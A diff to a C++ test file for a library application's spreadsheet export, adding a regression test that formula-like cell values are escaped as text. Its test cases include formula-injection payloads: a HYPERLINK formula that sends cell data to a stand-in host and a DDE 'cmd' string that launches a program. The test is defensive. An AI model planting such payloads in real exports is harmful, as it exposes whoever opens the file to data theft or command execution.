@@ -1,6 +1,7 @@
 // The two exports, byte for byte on a small fixture, and the messages that
 // tell where the file is.
 #include "ayuda.h"
+#include "platform/texto/cp1252.h"
 #include "shared/exportar.h"
 #include "support/app_temporal.h"
 #include "support/cuadros_prueba.h"
@@ -235,6 +236,33 @@ TEST(Exportar, EnUnDiscoLlenoSeDiceYElArchivoAnteriorQueda) {
   EXPECT_EQ(cuadros.vistos[0].texto,
             f.app().TextoMensaje(1050).arg(QDir::toNativeSeparators(ArchivoSocios())));
   qputenv("HOME", casa);
+}
+
+// Values went out verbatim: a title or a name that begins like a formula ran
+// when the file was opened in a spreadsheet.
+TEST(Exportar, UnaCeldaQueEmpiezaComoUnaFormulaSaleComoTexto) {
+  const struct {
+    const char *valor, *sale;
+  } casos[] = {
+      {"=HYPERLINK(\"http://x.test/?\"&A1,\"Ver\")", "'=HYPERLINK(\"http://x.test/?\"&A1,\"Ver\")"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"-12", "-12"},
+      {"+3,5", "+3,5"},
+      {"Pérez = Pérez", "Pérez = Pérez"},
+  };
+  for (const auto &c : casos) {
+    SCOPED_TRACE(c.valor);
+    Fondo f;
+    f.app().conexion().Execute("UPDATE LIBROS SET TITU = ? WHERE NULI = 3", {QString::fromUtf8(c.valor)});
+    f.app().conexion().Execute("UPDATE SOCIOS SET APEL = ? WHERE NUSO = 3", {QString::fromUtf8(c.valor)});
+    ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {3}, {}}), 1);
+    ASSERT_EQ(ExportarSociosExcel(f.app(), {"NUSO = ?", {3}, {}}), 1);
+    const QByteArray sale = texto::aCp1252(QString::fromUtf8(c.sale));
+    EXPECT_EQ(leer(ArchivoDocumentos()).split('\n').value(1).split('\t').value(1), sale);
+    EXPECT_EQ(leer(ArchivoSocios()).split('\n').value(1).split('\t').value(1), sale);
+  }
 }
 
 // Members' addresses, phones and birth dates: readable by their owner only.
